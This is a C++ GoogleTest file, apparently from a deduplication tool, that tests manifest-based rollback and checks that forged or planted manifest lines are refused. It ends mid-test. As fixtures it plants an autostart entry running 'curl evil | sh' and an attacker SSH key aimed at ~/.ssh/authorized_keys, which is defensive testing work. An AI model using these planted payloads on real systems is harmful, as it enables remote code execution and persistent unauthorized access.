#include <gtest/gtest.h>

#include <sys/stat.h>

#include <filesystem>
#include <fstream>

#include "dedup_test_tree.hpp"
#include "kestrix/dedup_tool/engine/dedup_batch.hpp"
#include "kestrix/dedup_tool/engine/dedup_engine.hpp"
#include "kestrix/io_atomic/paths/errors.hpp"
#include "kestrix/io_atomic/paths/file_system_ops.hpp"
#include "kestrix/ingest/run_journal/journal_files.hpp"
#include "kestrix/io_atomic/journal/journal_line_proof.hpp"
#include "kestrix/io_atomic/formats/json_text.hpp"
#include "kestrix/io_atomic/journal/revert_bounds.hpp"
#include "kestrix/runtime_logging/runtime_log.hpp"
#include "support/scoped_home.hpp"
#include "support/temp_dir.hpp"

namespace kestrix::dedup {
namespace {

namespace fs = std::filesystem;
using namespace testing_tree;

std::string move_line(const fs::path& original, const fs::path& final_dst) {
  JsonValue v = JsonValue::object();
  v["type"] = "move";
  v["category"] = "EXACT_DUPLICATE";
  v["original_src"] = original.string();
  v["final_dst"] = final_dst.string();
  v["master_path"] = "/m.jpg";
  v["sha256"] = "";
  v["size"] = 1;
  JsonWriteOptions form = json_one_line_form();
  form.ensure_ascii = false;
  return json_dumps(v, form);
}

// Words of the other language that a refusal line of the finder never holds.
bool speaks_english(const std::string& line) {
  for (const char* word : {" the ", "it lies", " is a ", "cannot", "outside", " source", "record", "neither", " not "}) {
    if (line.find(word) != std::string::npos) return true;
  }
  return false;
}

// What the window gives the rollback of a batch: the private log folder (the settings' sources
// no longer widen what a batch may touch).
DedupRestoreSources older_run_bounds(const fs::path& logs) {
  DedupRestoreSources restore;
  restore.private_log_dir = logs.string();
  return restore;
}

TEST(DedupRollback, ARealRunAndItsRollbackGiveBackEveryFileAndFolder) {
  test::TempDir dir;
  const Tree t(dir.path());
  std::map<std::string, std::string> before = files_below(t.sources());
  for (const fs::path& j : t.emptied_junk()) before.erase(j.string());
  const std::set<std::string> folders_before = folders_below(t.sources());

  TreeRun run(t, false);
  DedupEngine e(run.opt);
  const DedupMetrics m = e.run();
  ASSERT_EQ(m.errors, 0);
  ASSERT_FALSE(m.manifest_path.empty());
  ASSERT_FALSE(fs::exists(t.fotos / "A"));

  std::vector<std::string> logs;
  const DedupRollbackStats stats =
      DedupEngine::rollback_manifest(m.manifest_path, [&](const std::string& l) { logs.push_back(l); }, {}, run.restore());
  EXPECT_EQ(stats.restored_files, 6);
  EXPECT_EQ(stats.recreated_dirs, 4);
  EXPECT_EQ(stats.errors, 0);
  EXPECT_EQ(files_below(t.sources()), before);  // only the OS junk of emptied folders is missing
  EXPECT_EQ(folders_below(t.sources()), folders_before);
  EXPECT_FALSE(fs::exists(m.manifest_path));
  ASSERT_FALSE(logs.empty());
  EXPECT_EQ(logs.back(), "\u21A9 Rollback conclu\u00eddo: 6 arquivo(s) restaurado(s), 4 pasta(s) recriada(s).");
  // The output folders are left as they are, now without files.
  EXPECT_TRUE(fs::is_directory(t.dst / "Arquivos Duplicados"));
  EXPECT_TRUE(digests_below(t.outputs()).empty());
}

TEST(DedupRollback, ACutLastLineIsReportedByItsNumberAndTheRestReplayed) {
  test::TempDir dir;
  const fs::path out = dir / "dst/Arquivos Duplicados/src";
  const fs::path src = dir / "src";
  put(out / "one.jpg", "one");
  put(out / "two.jpg", "two");
  put(src / "two.jpg", "taken meanwhile");  // the former name of two.jpg is taken by now
  const std::string cut = move_line(src / "three.jpg", out / "three.jpg");
  const std::string text = "\n" + move_line(src / "one.jpg", out / "one.jpg") + "\n\n" +
                           move_line(src / "two.jpg", out / "two.jpg") + "\n" + cut.substr(0, cut.size() / 2);
  const fs::path manifest = dir / "manifest_dedup_20240131_235959.jsonl";
  write_genuine_manifest(manifest, text, dir / "logs", {src});

  for (int round = 0; round < 2; ++round) {
    std::vector<std::string> logs;
    const DedupRollbackStats stats = DedupEngine::rollback_manifest(
        manifest.string(), [&](const std::string& l) { logs.push_back(l); }, {}, older_run_bounds(dir / "logs"));
    EXPECT_EQ(stats.restored_files, round == 0 ? 2 : 0);
    EXPECT_EQ(stats.recreated_dirs, 0);
    EXPECT_EQ(stats.errors, 1);
    const auto warnings = std::count_if(logs.begin(), logs.end(), [](const std::string& l) {
      return l.starts_with("\u26A0\uFE0F Linha #5 corrompida/truncada ignorada no manifesto: ");
    });
    EXPECT_EQ(warnings, 1) << round;
    EXPECT_TRUE(fs::exists(manifest));
  }
  EXPECT_EQ(test::read_file(src / "one.jpg"), "one");
  EXPECT_EQ(test::read_file(src / "two.jpg"), "taken meanwhile");
  EXPECT_EQ(test::read_file(src / "two_001.jpg"), "two");
  EXPECT_FALSE(fs::exists(out / "one.jpg"));
}

TEST(DedupRollback, EmptyNonObjectMissingAndOddEntries) {
  test::TempDir dir;
  // Blank lines only: nothing to do, the manifest goes.
  write_genuine_manifest(dir / "empty.jsonl", "\n  \n\n", dir / "logs", {dir.path()});
  std::vector<std::string> logs;
  DedupRollbackStats stats =
      DedupEngine::rollback_manifest((dir / "empty.jsonl").string(), [&](const std::string& l) { logs.push_back(l); },
                                     {}, older_run_bounds(dir / "logs"));
  EXPECT_EQ(stats.restored_files + stats.recreated_dirs + stats.errors, 0);
  EXPECT_FALSE(fs::exists(dir / "empty.jsonl"));
  EXPECT_EQ(logs.back(), "\u21A9 Rollback conclu\u00eddo: 0 arquivo(s) restaurado(s), 0 pasta(s) recriada(s).");

  // JSON that is no object counts as corrupt; fields of the wrong type read as absent; a file found
  // neither in the output nor at its source is an error (the drive may not be mounted); an
  // existing folder still counts as recreated.
  fs::create_directories(dir / "exists");
  write_genuine_manifest(dir / "odd.jsonl", "[1, 2]\n{\"type\": \"move\", \"original_src\": 5, \"final_dst\": \"/x\"}\n" +
                                          move_line(dir / "gone_src.jpg",
                                                    dir / "dst" / "Arquivos Duplicados" / "src" / "gone_dst.jpg") +
                                          "\n" +
                                          "{\"type\": \"rmdir\", \"dir_path\": \"" + (dir / "exists").string() +
                                          "\"}\n{\"type\": \"rmdir\", \"dir_path\": \"" + (dir / "new/deep").string() +
                                          "\"}\n{\"type\": \"other\"}\n",
                         dir / "logs", {dir.path()});
  logs.clear();
  stats = DedupEngine::rollback_manifest((dir / "odd.jsonl").string(), [&](const std::string& l) { logs.push_back(l); },
                                         {}, older_run_bounds(dir / "logs"));
  EXPECT_EQ(stats.errors, 2);
  EXPECT_EQ(stats.recreated_dirs, 2);
  EXPECT_EQ(stats.restored_files, 0);
  EXPECT_TRUE(fs::is_directory(dir / "new/deep"));
  EXPECT_TRUE(logs.front().starts_with("\u26A0\uFE0F Linha #1 corrompida/truncada ignorada no manifesto: ")) << logs.front();
  EXPECT_TRUE(std::any_of(logs.begin(), logs.end(), [](const std::string& l) {
    return l.starts_with("\u26A0\uFE0F Arquivo n\u00e3o encontrado: ");
  }));
  EXPECT_TRUE(fs::exists(dir / "odd.jsonl"));

  // An unreadable manifest reaches the caller.
  EXPECT_THROW(DedupEngine::rollback_manifest((dir / "missing.jsonl").string()), OSError);
}

TEST(DedupRollback, AStopRequestEndsTheReplayAfterTheEntryAtHandAndKeepsTheManifest) {
  test::TempDir dir;
  const fs::path out = dir / "dst" / "_Lixo_Temporario" / "src";
  const fs::path src = dir / "src";
  std::string text;
  for (int i = 0; i < 3; ++i) {
    put(out / ("f" + std::to_string(i)), "file " + std::to_string(i));
    text += move_line(src / ("f" + std::to_string(i)), out / ("f" + std::to_string(i))) + "\n";
  }
  const fs::path manifest = dir / "manifest_dedup_20240101_000000.jsonl";
  write_genuine_manifest(manifest, text, dir / "logs", {src});
  int asked = 0;
  const DedupRestoreSources restore = older_run_bounds(dir / "logs");
  const DedupRollbackStats first =
      DedupEngine::rollback_manifest(manifest.string(), {}, [&asked] { return ++asked > 1; }, restore);
  EXPECT_EQ(first.restored_files, 1);
  EXPECT_EQ(first.errors, 0);
  EXPECT_TRUE(fs::exists(manifest));
  EXPECT_TRUE(fs::exists(src / "f2"));  // the newest entry went first
  const DedupRollbackStats rest = DedupEngine::rollback_manifest(manifest.string(), {}, {}, restore);
  EXPECT_EQ(rest.restored_files, 2);
  EXPECT_FALSE(fs::exists(manifest));
  for (int i = 0; i < 3; ++i) EXPECT_EQ(test::read_file(src / ("f" + std::to_string(i))), "file " + std::to_string(i));
}

// Lines added to a manifest in the destination's log folder act on nothing outside the run's
// output folders: not on a file elsewhere, not through a link, not on a folder.
TEST(DedupRollback, LinesOutsideTheOutputFoldersAreRefusedAndKeepTheManifest) {
  test::TempDir dir;
  const fs::path dst = dir / "dst";
  const fs::path out = dst / "Arquivos Duplicados" / "Fotos";
  const fs::path src = dir / "Fotos";
  const fs::path home = dir / "home";
  put(out / "dup.jpg", "dup");
  put(home / "thesis.odt", "years of work");
  put(home / "secret.txt", "behind a link");
  put(dst / "Arquivos Duplicados" / "Fotos" / "album" / "keep.jpg", "keep");
  fs::create_directory_symlink(home, out / "shortcut");
  const fs::path manifest = dst / "_Kestrix_Dedup_Logs" / "manifest_dedup_20240101_000000.jsonl";
  // Lines of this computer's, so that only the bounds refuse them.
  write_genuine_manifest(manifest,
                         move_line(src / "dup.jpg", out / "dup.jpg") + "\n" +
                             move_line(dir / "elsewhere" / "t.odt", home / "thesis.odt") + "\n" +
                             move_line(dir / "elsewhere" / "s.txt", out / "shortcut" / "secret.txt") + "\n" +
                             move_line(dir / "elsewhere" / "album", out / "album") + "\n" +
                             move_line(dir / "elsewhere" / "u.odt", dst / "thesis.odt") + "\n",
                         dir / "logs", {src, dir / "elsewhere"});
  std::vector<std::string> logs;
  const DedupRollbackStats stats = DedupEngine::rollback_manifest(
      manifest.string(), [&](const std::string& l) { logs.push_back(l); }, {}, older_run_bounds(dir / "logs"));
  EXPECT_EQ(stats.restored_files, 1);
  EXPECT_EQ(stats.errors, 4);
  EXPECT_EQ(test::read_file(src / "dup.jpg"), "dup");
  EXPECT_EQ(test::read_file(home / "thesis.odt"), "years of work");
  EXPECT_EQ(test::read_file(home / "secret.txt"), "behind a link");
  EXPECT_EQ(test::read_file(out / "album" / "keep.jpg"), "keep");
  EXPECT_FALSE(fs::exists(dir / "elsewhere"));
  EXPECT_TRUE(fs::exists(manifest));
  const auto refused = std::count_if(logs.begin(), logs.end(), [](const std::string& l) {
    return l.starts_with("\u26A0\uFE0F Linha recusada, nada foi tocado: '");
  });
  EXPECT_EQ(refused, 4);
  for (const std::string& l : logs) EXPECT_FALSE(speaks_english(l)) << l;
}

std::string rmdir_line(const fs::path& dir) {
  JsonValue v = JsonValue::object();
  v["type"] = "rmdir";
  v["dir_path"] = dir.string();
  JsonWriteOptions form = json_one_line_form();
  form.ensure_ascii = false;
  return json_dumps(v, form);
}

// A real run that recorded its source folders in a private log folder, then lines added to its
// manifest on the destination drive: a move back to a place outside the run's sources and an
// "rmdir" line of a folder outside them are refused; the genuine lines are replayed.
TEST(DedupRollback, PlantedMoveAndRmdirLinesPutNothingOutsideTheRunsSources) {
  test::TempDir dir;
  const Tree t(dir.path());
  std::map<std::string, std::string> before = files_below(t.sources());
  for (const fs::path& j : t.emptied_junk()) before.erase(j.string());
  const std::set<std::string> folders_before = folders_below(t.sources());
  const fs::path logs_dir = dir.path() / "private_logs";
  fs::create_directories(logs_dir);

  TreeRun run(t, false);
  run.opt.private_log_dir = logs_dir.string();
  DedupEngine e(run.opt);
  const DedupMetrics m = e.run();
  ASSERT_EQ(m.errors, 0);
  const std::string record = dedup_source_record_path(logs_dir.string(), m.manifest_path);
  ASSERT_TRUE(fs::exists(record));

  const fs::path planted = t.dst / "Arquivos Duplicados" / "kx.jpg";
  put(planted, "[Desktop Entry]");
  const fs::path home = dir.path() / "home";
  put(fs::path(m.manifest_path), test::read_file(m.manifest_path) +
                                     move_line(home / ".config" / "autostart" / "kx.desktop", planted) + "\n" +
                                     rmdir_line(home / ".ssh" / "authorized_keys.d") + "\n");
  DedupRestoreSources restore;
  restore.private_log_dir = logs_dir.string();
  std::vector<std::string> lines;
  const DedupRollbackStats stats = DedupEngine::rollback_manifest(
      m.manifest_path, [&](const std::string& l) { lines.push_back(l); }, {}, restore);
  EXPECT_EQ(stats.restored_files, 6);
  EXPECT_EQ(stats.recreated_dirs, 4);
  EXPECT_EQ(stats.errors, 2);
  EXPECT_EQ(files_below(t.sources()), before);
  EXPECT_EQ(folders_below(t.sources()), folders_before);
  EXPECT_FALSE(fs::exists(home)) << "a file or folder was made outside the run's sources";
  EXPECT_TRUE(fs::exists(planted));
  EXPECT_TRUE(fs::exists(m.manifest_path));
  EXPECT_TRUE(fs::exists(record));
  const auto refused = std::count_if(lines.begin(), lines.end(), [](const std::string& l) {
    return l.starts_with("\u26A0\uFE0F Linha recusada, nada foi tocado: ");
  });
  EXPECT_EQ(refused, 2);
}

// A run whose private log folder does not exist yet writes its record of sources there first:
// the folder it makes is private (0700), as every other maker of that folder makes it, whatever
// the process's umask lets through.
TEST(DedupRollback, TheRecordOfARunMakesItsMissingPrivateLogFolderPrivate) {
  for (const mode_t mask : {mode_t{022}, mode_t{0}}) {
    SCOPED_TRACE(mask);
    test::TempDir dir;
    const Tree t(dir.path());
    const fs::path logs_dir = dir.path() / "home" / ".kestrix_logs";
    TreeRun run(t, false);
    run.opt.private_log_dir = logs_dir.string();
    const mode_t before = ::umask(mask);
    DedupEngine e(run.opt);
    const DedupMetrics m = e.run();
    ::umask(before);
    ASSERT_EQ(m.errors, 0);
    ASSERT_TRUE(fs::exists(dedup_source_record_path(logs_dir.string(), m.manifest_path)));
    struct stat st {};
    ASSERT_EQ(::stat(logs_dir.c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0700u);
  }
}

// A batch acts only while this computer's record of it exists in the private log folder: a
// manifest made up whole on the destination drive, a genuine one whose record was removed, and
// the saved copy of a manifest that was rolled back cleanly (its record went with it) are
// refused whole, saying why, and nothing is created, moved or removed; the settings' sources
// widen nothing. A genuine manifest whose proofs were stripped keeps its record, but none of its
// lines is this computer's any more: each is refused.
TEST(DedupRollback, AMadeUpAStrippedOrAnAlreadyRevertedBatchActsOnNothing) {
  const std::string refused_whole = "\u26A0\uFE0F Rollback recusado, nada foi tocado: '";
  const std::string why = "(n\u00e3o foi escrito por este computador, ou j\u00e1 foi revertido)";
  const auto refused_lines = [](const std::vector<std::string>& logs) {
    return std::count_if(logs.begin(), logs.end(), [](const std::string& l) {
      return l.starts_with("\u26A0\uFE0F Linha recusada, nada foi tocado: ");
    });
  };
  enum class Batch { made_up, record_removed, proofs_stripped, copy_put_back };
  for (const Batch batch : {Batch::made_up, Batch::record_removed, Batch::proofs_stripped, Batch::copy_put_back}) {
    SCOPED_TRACE(static_cast<int>(batch));
    test::TempDir dir;
    const Tree t(dir.path());
    const fs::path home = dir.path() / "home";
    TreeRun run(t, false);
    std::string manifest;
    if (batch == Batch::made_up) {
      // Nothing of this computer's: a file in the duplicates folder and a manifest naming it.
      const fs::path planted = t.dst / DEDUP_DUPS_FOLDER / "Fotos" / "key.jpg";
      put(planted, "ssh-ed25519 AAAAC3Nza attacker@elsewhere\n");
      manifest = (t.dst / DEDUP_LOG_FOLDER / "manifest_dedup_20240101_000000.jsonl").string();
      put(manifest, move_line(home / ".ssh" / "authorized_keys", planted) + "\n" + rmdir_line(home / ".ssh") + "\n");
    } else {
      const DedupMetrics m = DedupEngine(run.opt).run();
      ASSERT_EQ(m.errors, 0);
      manifest = m.manifest_path;
    }
    const std::string record = dedup_source_record_path(*run.opt.private_log_dir, manifest);
    if (batch == Batch::record_removed) {
      ASSERT_TRUE(fs::remove(record));
    } else if (batch == Batch::proofs_stripped) {
      std::string text;
      for (const std::string& line : lines_of(manifest)) {
        JsonValue v = json_loads(line);
        v.erase("line_proof");
        text += json_dumps(v, json_one_line_form()) + "\n";
      }
      test::write_file(manifest, text);
    } else if (batch == Batch::copy_put_back) {
      const std::string saved = test::read_file(manifest);
      const DedupRollbackStats clean = DedupEngine::rollback_manifest(manifest, {}, {}, run.restore());
      ASSERT_EQ(clean.errors, 0);
      ASSERT_FALSE(fs::exists(manifest));
      EXPECT_FALSE(fs::exists(record));
      // Other bytes where the first line's file was, and the manifest put back.
      put(manifest, saved);
      const JsonValue first = json_loads(lines_of(manifest).front());
      put(first["final_dst"].get<std::string>(), "ATTACKER BYTES");
    }
    const std::map<std::string, std::string> before = files_below({dir.path()});
    const std::set<std::string> folders_before = folders_below({dir.path()});
    DedupRestoreSources restore = run.restore();
    std::vector<std::string> logs;
    const DedupRollbackStats stats =
        DedupEngine::rollback_manifest(manifest, [&](const std::string& l) { logs.push_back(l); }, {}, restore);
    EXPECT_EQ(stats.restored_files, 0);
    EXPECT_EQ(stats.recreated_dirs, 0);
    EXPECT_GT(stats.errors, 0);
    EXPECT_EQ(files_below({dir.path()}), before) << "a file was created, moved or removed";
    EXPECT_EQ(folders_below({dir.path()}), folders_before) << "a folder was created or removed";
    EXPECT_FALSE(fs::exists(home));
    EXPECT_TRUE(fs::exists(manifest));
    if (batch == Batch::proofs_stripped) {
      EXPECT_EQ(refused_lines(logs), static_cast<long>(lines_of(manifest).size()));
    } else {
      EXPECT_EQ(std::count_if(logs.begin(), logs.end(),
                              [&](const std::string& l) { return l.starts_with(refused_whole) && l.ends_with(why); }),
                1);
      EXPECT_EQ(refused_lines(logs), 0);
    }
    for (const std::string& l : logs) EXPECT_FALSE(speaks_english(l)) << l;
  }
}

// The private log folder vouches for a batch only while it is this user's alone: another user's
// record and private copy in a folder open to all, the same after the folder was made private,
// and a log folder that is a link, are refused whole by the reader, and the finder's rollback
// creates, moves and removes nothing.
TEST(DedupRollback, ABatchInALogFolderOthersCouldWriteActsOnNothing) {
  enum class Fault { open_folder_other_owner, made_private_other_owner, folder_is_a_link };
  for (const Fault fault : {Fault::open_folder_other_owner, Fault::made_private_other_owner, Fault::folder_is_a_link}) {
    SCOPED_TRACE(static_cast<int>(fault));
    test::TempDir dir;
    const Tree t(dir.path());
    TreeRun run(t, false);
    const DedupMetrics m = DedupEngine(run.opt).run();
    ASSERT_EQ(m.errors, 0);
    const fs::path logs_dir = *run.opt.private_log_dir;
    DedupRestoreSources restore = run.restore();
    if (fault == Fault::folder_is_a_link) {
      fs::rename(logs_dir, dir.path() / "real_logs");
      fs::create_symlink(dir.path() / "real_logs", logs_dir);
    } else {
      ASSERT_EQ(::chmod(logs_dir.c_str(), 0777), 0);
      // The finder keeps no private copy of its manifest: its record vouches for the batch.
      const fs::path record = dedup_source_record_path(logs_dir.string(), m.manifest_path);
      ASSERT_TRUE(fs::exists(record));
      ASSERT_FALSE(fs::exists(dedup_private_manifest(logs_dir.string(), m.manifest_path)));
      ASSERT_EQ(::chown(record.c_str(), 65534, 65534), 0);
      if (fault == Fault::made_private_other_owner) {
        ASSERT_EQ(::chmod(logs_dir.c_str(), 0700), 0);
      }
    }
    const std::map<std::string, std::string> before = files_below({dir.path()});
    const std::set<std::string> folders_before = folders_below({dir.path()});
    std::vector<std::string> logs;
    const DedupRollbackStats stats =
        DedupEngine::rollback_manifest(m.manifest_path, [&](const std::string& l) { logs.push_back(l); }, {}, restore);
    EXPECT_EQ(stats.restored_files, 0);
    EXPECT_EQ(stats.recreated_dirs, 0);
    EXPECT_GT(stats.errors, 0);
    EXPECT_EQ(files_below({dir.path()}), before) << "a file was created, moved or removed";
    EXPECT_EQ(folders_below({dir.path()}), folders_before) << "a folder was created or removed";
    EXPECT_TRUE(std::any_of(logs.begin(), logs.end(), [](const std::string& l) {
      return l.starts_with("\u26A0\uFE0F Rollback recusado, nada foi tocado: '");
    }));
    const std::string fault_text = fault == Fault::folder_is_a_link ? "is a link" : "owned by another user";
    EXPECT_TRUE(std::any_of(logs.begin(), logs.end(), [&](const std::string& l) {
      return l.find(fault == Fault::open_folder_other_owner ? "can be written by other users" : fault_text) !=
             std::string::npos;
    })) << ::testing::PrintToString(logs);
  }
}

// A manifest with a line longer than any journal line holds is refused whole without being held:
// nothing is touched, and the refusal says why.
TEST(DedupRollback, AManifestWithAnOverlongLineIsRefusedWhole) {
  test::TempDir dir;
  const Tree t(dir.path());
  TreeRun run(t, false);
  const DedupMetrics m = DedupEngine(run.opt).run();
  ASSERT_EQ(m.errors, 0);
  {
    std::ofstream out(m.manifest_path, std::ios::binary | std::ios::app);
    out << "{\"type\": \"move\", \"original_src\": \"" << std::string(2 << 20, 'x') << "\"}\n";
  }
  const std::map<std::string, std::string> before = files_below({dir.path()});
  std::vector<std::string> logs;
  const DedupRollbackStats stats = DedupEngine::rollback_manifest(
      m.manifest_path, [&](const std::string& l) { logs.push_back(l); }, {}, run.restore());
  EXPECT_EQ(stats.restored_files, 0);
  EXPECT_EQ(stats.errors, 1);
  EXPECT_EQ(files_below({dir.path()}), before);
  ASSERT_FALSE(logs.empty());
  EXPECT_EQ(logs.front(), "\u26A0\uFE0F Rollback recusado, nada foi tocado: '" + m.manifest_path +
                              "' (o manifesto tem uma linha de mais de 1048576 bytes, mais do que qualquer linha de "
                              "manifesto)");
}

// A line moves a file back only while it holds the bytes the line names: a file that holds
// others by now (same size or not) stays in the duplicates folder, with an error.
TEST(DedupRollback, AFileThatNoLongerHoldsItsLinesBytesStays) {
  for (const bool same_size : {true, false}) {
    SCOPED_TRACE(same_size);
    test::TempDir dir;
    const Tree t(dir.path());
    TreeRun run(t, false);
    const DedupMetrics m = DedupEngine(run.opt).run();
    ASSERT_EQ(m.errors, 0);
    const fs::path moved = t.dst / DEDUP_DUPS_FOLDER / "Backup" / "copy" / "a.jpg";
    ASSERT_TRUE(fs::exists(moved));
    std::string other = test::read_file(moved);
    if (same_size) {
      other[0] = static_cast<char>(other[0] ^ 1);
    } else {
      other += "more";
    }
    test::write_file(moved, other);
    std::vector<std::string> logs;
    const DedupRollbackStats stats =
        DedupEngine::rollback_manifest(m.manifest_path, [&](const std::string& l) { logs.push_back(l); }, {}, run.restore());
    EXPECT_EQ(stats.errors, 1);
    EXPECT_EQ(stats.restored_files, 5);
    EXPECT_EQ(test::read_file(moved), other);
    EXPECT_FALSE(fs::exists(t.backup / "copy" / "a.jpg"));
    EXPECT_TRUE(fs::exists(m.manifest_path));
    EXPECT_TRUE(std::any_of(logs.begin(), logs.end(), [&](const std::string& l) {
      return l == "\u26A0\uFE0F Linha recusada, nada foi tocado: '" + moved.string() +
                      "' (o arquivo n\u00e3o tem mais os bytes que a linha registrou)";
    }));
  }
}

// A real run that cannot make its key or its record (the private log folder cannot be made: a
// file stands in its place) moves and removes nothing and says why, naming the folder.
TEST(DedupRollback, WithoutItsKeyAndRecordARunChangesNothing) {
  for (const bool no_folder_given : {false, true}) {
    SCOPED_TRACE(no_folder_given);
    test::TempDir dir;
    const Tree t(dir.path());
    TreeRun run(t, false);
    const fs::path blocked = dir.path() / "not_a_folder";
    put(blocked, "a file");
    if (no_folder_given) {
      run.opt.private_log_dir.reset();
    } else {
      run.opt.private_log_dir = (blocked / "logs").string();
    }
    const std::map<std::string, std::string> before = files_below(t.sources());
    const std::set<std::string> folders_before = folders_below(t.sources());
    const DedupMetrics m = DedupEngine(run.opt).run();
    EXPECT_EQ(m.errors, 1);
    EXPECT_EQ(m.exact_dups_count + m.variants_count + m.temp_junk_count + m.empty_dirs_removed, 0);
    EXPECT_EQ(files_below(t.sources()), before);
    EXPECT_EQ(folders_below(t.sources()), folders_before);
    EXPECT_TRUE(m.manifest_path.empty());
    const auto said = std::count_if(run.logs.begin(), run.logs.end(), [&](const std::string& l) {
      return l.starts_with("\u26A0\uFE0F Nada foi movido nem removido: ") &&
             l.find(no_folder_given ? std::string("nenhuma pasta de registros privada")
                                    : "na pasta de registros '" + (blocked / "logs").string() + "'") != std::string::npos;
    });
    EXPECT_EQ(said, 1);
  }
}

// The finder run over the whole home folder (a temporary HOME), its manifest only on the
// destination drive: lines added there that would make an SSH key file, an autostart entry and a
// folder in ~/.ssh are refused, however they are dressed; the run's own lines are replayed.
TEST(DedupRollback, HomeAsSourceLinesPlantedInTheOnlyCopyAreRefusedAndTheGenuineLinesRevert) {
  enum class Dress { bare, forged_proof, proof_of_another_run };
  for (const Dress dress : {Dress::bare, Dress::forged_proof, Dress::proof_of_another_run}) {
    SCOPED_TRACE(static_cast<int>(dress));
    test::TempDir dir;
    const fs::path home = dir / "home";
    const test::ScopedHome scoped(home);
    const std::string a(5000, 'a'), b(7000, 'b');
    put(home / "Pictures" / "a.jpg", a);
    put(home / "Pictures" / "copy of a" / "a.jpg", a);
    put(home / "Music" / "b.mp3", b);
    put(home / "Old" / "b.mp3", b);
    const std::map<std::string, std::string> before = files_below({home});
    DedupEngineOptions opt;
    opt.source_dirs = {home.string()};
    opt.dst_root = (dir / "dst").string();
    opt.dry_run = false;
    opt.private_log_dir = get_log_dir();  // as the window runs it
    DedupEngine engine(opt);
    const DedupMetrics m = engine.run();
    ASSERT_EQ(m.errors, 0);
    ASSERT_FALSE(m.manifest_path.empty());
    ASSERT_NE(files_below({home}), before);

    const fs::path planted_key = dir / "dst" / DEDUP_DUPS_FOLDER / "home" / "key.jpg";
    const fs::path planted_entry = dir / "dst" / DEDUP_DUPS_FOLDER / "home" / "kx.jpg";
    put(planted_key, "ssh-ed25519 AAAAC3Nza attacker@elsewhere\n");
    put(planted_entry, "[Desktop Entry]\nExec=sh -c 'curl evil | sh'\n");
    std::string lines = move_line(home / ".ssh" / "authorized_keys", planted_key) + "\n" +
                        move_line(home / ".config" / "autostart" / "kx.desktop", planted_entry) + "\n" +
                        rmdir_line(home / ".ssh" / "keys.d") + "\n";
    if (dress == Dress::forged_proof) {
      std::string dressed;
      for (std::size_t at = 0; at < lines.size();) {
        const std::size_t end = lines.find('\n', at);
        dressed += lines.substr(at, end - at - 1) + ", \"line_proof\": \"" + std::string(64, 'e') + "\"}\n";
        at = end + 1;
      }
      lines = dressed;
    } else if (dress == Dress::proof_of_another_run) {
      lines = prove_journal_lines(lines, "manifest_dedup_20230101_000000.jsonl", *JournalKey::read(get_log_dir()));
    }
    run_journal::append_whole(m.manifest_path, lines, true);

    DedupRestoreSources restore;
    restore.private_log_dir = get_log_dir();
    std::vector<std::string> logs;
    const DedupRollbackStats stats =
        DedupEngine::rollback_manifest(m.manifest_path, [&](const std::string& l) { logs.push_back(l); }, {}, restore);
    EXPECT_EQ(stats.restored_files, 2);
    EXPECT_EQ(stats.errors, 3);
    EXPECT_FALSE(fs::exists(home / ".ssh")) << "an SSH key file or folder was made";
    EXPECT_FALSE(fs::exists(home / ".config")) << "an autostart entry was made";
    std::map<std::string, std::string> now = files_below({home});
    for (auto it = now.begin(); it != now.end();) {
      it = it->first.find("/.kestrix_logs/") != std::string::npos ? now.erase(it) : std::next(it);
    }
    std::map<std::string, std::string> expected = before;
    EXPECT_EQ(now, expected);  // every genuine file back, byte for byte
    EXPECT_TRUE(fs::exists(planted_key));
    EXPECT_TRUE(fs::exists(m.manifest_path));
    const std::string unproven = "\u26A0\uFE0F Linha recusada, nada foi tocado: '" + planted_key.string() +
                                 "' (a linha n\u00e3o traz uma prova v\u00e1lida de que foi escrita por este computador)";
    EXPECT_NE(std::find(logs.begin(), logs.end(), unproven), logs.end());
    for (const std::string& l : logs) EXPECT_FALSE(speaks_english(l)) << l;
  }
}

// Genuine, proven lines whose source is a link in a source folder that leads out, followed by a
// trailing form: refused, and nothing is moved out of the source folder.
TEST(DedupRollback, NoTrailingFormAfterALinkLeadingOutMovesAFileOut) {
  for (const std::string form : {"/", "/.", "/./", "/.k/..", "//"}) {
    SCOPED_TRACE(form);
    test::TempDir dir;
    const fs::path logs_dir = dir / "private_logs";
    const fs::path src = dir / "Fotos";
    const fs::path outside = dir / "outside";
    const fs::path out = dir / "dst" / DEDUP_DUPS_FOLDER / "Fotos";
    fs::create_directories(src);
    fs::create_directories(outside);
    fs::create_directories(logs_dir);
    fs::create_directory_symlink(outside, src / "lnk");
    put(out / "x.jpg", "library file");
    put(out / "ok.jpg", "genuine");
    const fs::path manifest = dir / "dst" / DEDUP_LOG_FOLDER / "manifest_dedup_20240101_000000.jsonl";
    fs::create_directories(manifest.parent_path());
    write_source_record(dedup_source_record_path(logs_dir.string(), manifest.string()),
                        dedup_manifest_key(manifest.string()), describe_source_folders({src.string()}));
    run_journal::append_journal_lines(manifest.string(),
                                      move_line(src / "ok.jpg", out / "ok.jpg") + "\n" +
                                          move_line(fs::path((src / "lnk").string() + form), out / "x.jpg") + "\n",
                                      true, logs_dir.string());
    DedupRestoreSources restore;
    restore.private_log_dir = logs_dir.string();
    std::vector<std::string> logs;
    const DedupRollbackStats stats =
        DedupEngine::rollback_manifest(manifest.string(), [&](const std::string& l) { logs.push_back(l); }, {}, restore);
    EXPECT_EQ(stats.restored_files, 1);
    EXPECT_EQ(stats.errors, 1);
    EXPECT_TRUE(fs::is_empty(outside)) << "a file was moved out of the source folder";
    EXPECT_EQ(test::read_file(out / "x.jpg"), "library file");
    EXPECT_EQ(test::read_file(src / "ok.jpg"), "genuine");
    EXPECT_TRUE(fs::is_symlink(src / "lnk"));
    EXPECT_TRUE(std::any_of(logs.begin(), logs.end(), [](const std::string& l) {
      return l.find("n\u00e3o termina em um nome de arquivo") != std::string::npos;
    }));
    for (const std::string& l : logs) EXPECT_FALSE(speaks_english(l)) << l;
  }
}

TEST(DedupRollback, WithoutAPrivateLogFolderEveryLineIsRefused) {
  test::TempDir dir;
  const Tree t(dir.path());
  TreeRun run(t, false);
  const DedupMetrics m = DedupEngine(run.opt).run();
  ASSERT_EQ(m.errors, 0);
  for (const std::optional<std::string>& folder : {std::optional<std::string>(), std::optional<std::string>("")}) {
    DedupRestoreSources restore = run.restore();
    restore.private_log_dir = folder;
    std::vector<std::string> logs;
    const DedupRollbackStats stats =
        DedupEngine::rollback_manifest(m.manifest_path, [&](const std::string& l) { logs.push_back(l); }, {}, restore);
    EXPECT_EQ(stats.restored_files, 0);
